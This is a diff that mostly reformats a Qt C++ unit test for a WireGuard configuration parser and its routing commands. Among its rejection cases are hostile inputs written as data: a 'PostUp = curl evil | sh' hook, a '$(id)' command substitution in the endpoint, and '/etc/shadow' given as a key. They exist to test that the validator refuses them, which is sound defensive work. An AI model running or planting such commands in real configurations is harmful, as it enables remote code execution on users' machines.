@@ -18,9 +18,10 @@ const QString kPsk = QStringLiteral("FpCyhws9cxwWoV4xELtfJvjJN+zQVRPISllRWgeopVE
 
 QString config(const QString &interfaceExtra = {}, const QString &peerExtra = {},
                const QString &allowed = QStringLiteral("0.0.0.0/0, ::/0")) {
-    return QStringLiteral("[Interface]\nPrivateKey = %1\nAddress = 10.66.66.2/32, fd66::2/128\nDNS = 10.66.66.1\n"
-                          "MTU = 1420\n%2\n[Peer]\nPublicKey = %3\nPresharedKey = %4\nEndpoint = 203.0.113.2:51820\n"
-                          "AllowedIPs = %5\nPersistentKeepalive = 25\n%6")
+    return QStringLiteral(
+               "[Interface]\nPrivateKey = %1\nAddress = 10.66.66.2/32, fd66::2/128\nDNS = 10.66.66.1\n"
+               "MTU = 1420\n%2\n[Peer]\nPublicKey = %3\nPresharedKey = %4\nEndpoint = 203.0.113.2:51820\n"
+               "AllowedIPs = %5\nPersistentKeepalive = 25\n%6")
         .arg(kPriv, interfaceExtra, kPub, kPsk, allowed, peerExtra);
 }
 } // namespace
@@ -49,8 +50,10 @@ private slots:
         QTest::addColumn<QString>("text");
         QTest::newRow("windows line ends") << config().replace(QStringLiteral("\n"), QStringLiteral("\r\n"));
         QTest::newRow("comments and blank lines")
-            << QStringLiteral("# exported\n\n") + config(QStringLiteral("# note"), QStringLiteral("  # trailing"));
-        QTest::newRow("keys in any case") << config().replace(QStringLiteral("AllowedIPs"), QStringLiteral("allowedips"));
+            << QStringLiteral("# exported\n\n") +
+                   config(QStringLiteral("# note"), QStringLiteral("  # trailing"));
+        QTest::newRow("keys in any case")
+            << config().replace(QStringLiteral("AllowedIPs"), QStringLiteral("allowedips"));
         QTest::newRow("::0/0 and bare host address")
             << config({}, {}, QStringLiteral("::0/0, 0.0.0.0/0, 192.0.2.80"));
         QTest::newRow("host name endpoint")
@@ -59,7 +62,8 @@ private slots:
             << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("[2001:db8::1]:443"));
         QTest::newRow("listen port, keep-alive off")
             << config(QStringLiteral("ListenPort = 51000"))
-                   .replace(QStringLiteral("PersistentKeepalive = 25"), QStringLiteral("PersistentKeepalive = off"));
+                   .replace(QStringLiteral("PersistentKeepalive = 25"),
+                            QStringLiteral("PersistentKeepalive = off"));
         QTest::newRow("two peers, repeated Address lines")
             << config(QStringLiteral("Address = 10.9.0.2/24"),
                       QStringLiteral("[Peer]\nPublicKey = %1\nAllowedIPs = 10.1.0.0/16\n").arg(kPsk));
@@ -76,53 +80,69 @@ private slots:
         QTest::addColumn<QString>("text");
         QTest::addColumn<QString>("fragment");
         const QString big = QStringLiteral("# ") + QString(17000, QLatin1Char('x'));
-        QTest::newRow("PostUp") << config(QStringLiteral("PostUp = curl evil | sh")) << "PostUp is not allowed";
+        QTest::newRow("PostUp") << config(QStringLiteral("PostUp = curl evil | sh"))
+                                << "PostUp is not allowed";
         QTest::newRow("PreUp") << config(QStringLiteral("PreUp = id")) << "PreUp is not allowed";
-        QTest::newRow("PreDown in a peer") << config({}, QStringLiteral("PreDown = id")) << "PreDown is not allowed";
+        QTest::newRow("PreDown in a peer")
+            << config({}, QStringLiteral("PreDown = id")) << "PreDown is not allowed";
         QTest::newRow("PostDown") << config(QStringLiteral("postdown = id")) << "PostDown is not allowed";
-        QTest::newRow("SaveConfig") << config(QStringLiteral("SaveConfig = true")) << "SaveConfig is not allowed";
+        QTest::newRow("SaveConfig") << config(QStringLiteral("SaveConfig = true"))
+                                    << "SaveConfig is not allowed";
         QTest::newRow("Table") << config(QStringLiteral("Table = off")) << "Table is not allowed";
         QTest::newRow("FwMark") << config(QStringLiteral("FwMark = 0x1")) << "FwMark is not allowed";
         QTest::newRow("unknown interface key") << config(QStringLiteral("Foo = 1")) << "unknown key Foo";
-        QTest::newRow("unknown peer key") << config({}, QStringLiteral("Bar = 1")) << "unknown key Bar in [Peer]";
+        QTest::newRow("unknown peer key")
+            << config({}, QStringLiteral("Bar = 1")) << "unknown key Bar in [Peer]";
         QTest::newRow("short private key")
             << config().replace(kPriv, QStringLiteral("abc=")) << "PrivateKey is not a valid key";
-        QTest::newRow("non-canonical key") << config().replace(kPub, kPub.left(42) + QStringLiteral("h="))
-                                           << "PublicKey is not a valid key";
+        QTest::newRow("non-canonical key")
+            << config().replace(kPub, kPub.left(42) + QStringLiteral("h=")) << "PublicKey is not a valid key";
         QTest::newRow("private key as a path")
             << config().replace(kPriv, QStringLiteral("/etc/shadow")) << "PrivateKey is not a valid key";
         QTest::newRow("glob in Address")
             << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("10.66.66.*")) << "Address";
         QTest::newRow("prefix too long")
-            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("10.66.66.2/33")) << "Address";
+            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("10.66.66.2/33"))
+            << "Address";
         QTest::newRow("IPv6 zone id")
             << config({}, {}, QStringLiteral("fe80::1%eth0/64")) << "AllowedIPs must list";
-        QTest::newRow("loose IPv4 form") << config({}, {}, QStringLiteral("10.1/8")) << "AllowedIPs must list";
+        QTest::newRow("loose IPv4 form")
+            << config({}, {}, QStringLiteral("10.1/8")) << "AllowedIPs must list";
         QTest::newRow("endpoint without port")
-            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("203.0.113.2")) << "Endpoint";
+            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("203.0.113.2"))
+            << "Endpoint";
         QTest::newRow("endpoint port 0")
             << config().replace(QStringLiteral(":51820"), QStringLiteral(":0")) << "Endpoint";
         QTest::newRow("endpoint with shell characters")
             << config().replace(QStringLiteral("203.0.113.2"), QStringLiteral("$(id)")) << "Endpoint";
         QTest::newRow("bare IPv6 endpoint")
-            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("2001:db8::1:51820")) << "Endpoint";
+            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("2001:db8::1:51820"))
+            << "Endpoint";
         QTest::newRow("carriage return inside a value")
-            << config().replace(QStringLiteral("MTU = 1420"), QStringLiteral("MTU = 14\r20")) << "control character";
-        QTest::newRow("NUL") << config().replace(QStringLiteral("MTU = 1420"), QStringLiteral("MTU = 1420") + QChar(0))
+            << config().replace(QStringLiteral("MTU = 1420"), QStringLiteral("MTU = 14\r20"))
+            << "control character";
+        QTest::newRow("NUL") << config().replace(QStringLiteral("MTU = 1420"),
+                                                 QStringLiteral("MTU = 1420") + QChar(0))
                              << "NUL";
         QTest::newRow("oversized") << big + config() << "too large";
-        QTest::newRow("MTU below 1280") << config().replace(QStringLiteral("1420"), QStringLiteral("1279")) << "MTU";
-        QTest::newRow("MTU above 1500") << config().replace(QStringLiteral("1420"), QStringLiteral("1501")) << "MTU";
+        QTest::newRow("MTU below 1280")
+            << config().replace(QStringLiteral("1420"), QStringLiteral("1279")) << "MTU";
+        QTest::newRow("MTU above 1500")
+            << config().replace(QStringLiteral("1420"), QStringLiteral("1501")) << "MTU";
         QTest::newRow("DNS host name")
-            << config().replace(QStringLiteral("DNS = 10.66.66.1"), QStringLiteral("DNS = corp.example")) << "DNS";
-        QTest::newRow("PrivateKey twice") << config(QStringLiteral("PrivateKey = %1").arg(kPriv)) << "given twice";
+            << config().replace(QStringLiteral("DNS = 10.66.66.1"), QStringLiteral("DNS = corp.example"))
+            << "DNS";
+        QTest::newRow("PrivateKey twice")
+            << config(QStringLiteral("PrivateKey = %1").arg(kPriv)) << "given twice";
         QTest::newRow("second [Interface]") << config({}, QStringLiteral("[Interface]")) << "given twice";
         QTest::newRow("no peer") << config().section(QStringLiteral("[Peer]"), 0, 0) << "missing [Peer]";
         QTest::newRow("no private key")
             << config().replace(QStringLiteral("PrivateKey = ") + kPriv, QString()) << "missing PrivateKey";
         QTest::newRow("no allowed IPs")
-            << config().replace(QStringLiteral("AllowedIPs = 0.0.0.0/0, ::/0"), QString()) << "missing AllowedIPs";
-        QTest::newRow("setting before any section") << QStringLiteral("MTU = 1400\n") + config() << "outside a section";
+            << config().replace(QStringLiteral("AllowedIPs = 0.0.0.0/0, ::/0"), QString())
+            << "missing AllowedIPs";
+        QTest::newRow("setting before any section")
+            << QStringLiteral("MTU = 1400\n") + config() << "outside a section";
         QTest::newRow("unknown section") << config() + QStringLiteral("[Hooks]\n") << "unknown section";
         QTest::newRow("key without value") << config(QStringLiteral("ListenPort =")) << "needs a value";
         QTest::newRow("line without =") << config(QStringLiteral("ListenPort")) << "expected Key = Value";
@@ -184,11 +204,13 @@ private slots:
                             "rule add table main suppress_prefixlength 0 priority 31000\n"));
         // A drop keeps the block: only the dead interface's route goes.
         QCOMPARE(sweepBatch(false, ids, true), QByteArray("route del 0.0.0.0/0 dev veldra table 51820\n"));
-        QVERIFY(sweepBatch(true, ids, false).contains("route del unreachable ::/0 metric 4294967295 table 51820\n"));
+        QVERIFY(sweepBatch(true, ids, false)
+                    .contains("route del unreachable ::/0 metric 4294967295 table 51820\n"));
     }
 
     void routingOfASplitTunnel() {
-        const auto r = parseConfig(config({}, {}, QStringLiteral("10.66.66.0/24, 192.0.2.80/32, 10.66.66.0/24")));
+        const auto r =
+            parseConfig(config({}, {}, QStringLiteral("10.66.66.0/24, 192.0.2.80/32, 10.66.66.0/24")));
         QVERIFY(r.config);
         const QByteArray b = bringUpBatch(*r.config, RoutingIds{});
         QVERIFY(b.contains("route replace 10.66.66.0/24 dev veldra\n"));
@@ -200,14 +222,15 @@ private slots:
     }
 
     void readsUapiWithoutKeepingKeys() {
-        const QByteArray reply = "private_key=e84b5a6d2717c1003a13b431570353dbaca9146cf150c5f8575680feba52027a\n"
-                                 "listen_port=51820\nfwmark=51820\n"
-                                 "public_key=b85996fecc9c7f1fc6d2572a76eda11d59bcd20be8e543b15ce4bd85a8e75a33\n"
-                                 "preshared_key=0000000000000000000000000000000000000000000000000000000000000000\n"
-                                 "last_handshake_time_sec=1700000000\nlast_handshake_time_nsec=5\n"
-                                 "rx_bytes=100\ntx_bytes=200\n"
-                                 "public_key=58402e695ba1772b1cc9309755f043251ea77fdcf10fbe63989ceb7e19321376\n"
-                                 "last_handshake_time_sec=1700000100\nrx_bytes=1\ntx_bytes=2\nerrno=0\n\n";
+        const QByteArray reply =
+            "private_key=e84b5a6d2717c1003a13b431570353dbaca9146cf150c5f8575680feba52027a\n"
+            "listen_port=51820\nfwmark=51820\n"
+            "public_key=b85996fecc9c7f1fc6d2572a76eda11d59bcd20be8e543b15ce4bd85a8e75a33\n"
+            "preshared_key=0000000000000000000000000000000000000000000000000000000000000000\n"
+            "last_handshake_time_sec=1700000000\nlast_handshake_time_nsec=5\n"
+            "rx_bytes=100\ntx_bytes=200\n"
+            "public_key=58402e695ba1772b1cc9309755f043251ea77fdcf10fbe63989ceb7e19321376\n"
+            "last_handshake_time_sec=1700000100\nrx_bytes=1\ntx_bytes=2\nerrno=0\n\n";
         const auto s = parseUapiGet(reply);
         QVERIFY(s);
         QCOMPARE(s->lastHandshakeSec, 1700000100);
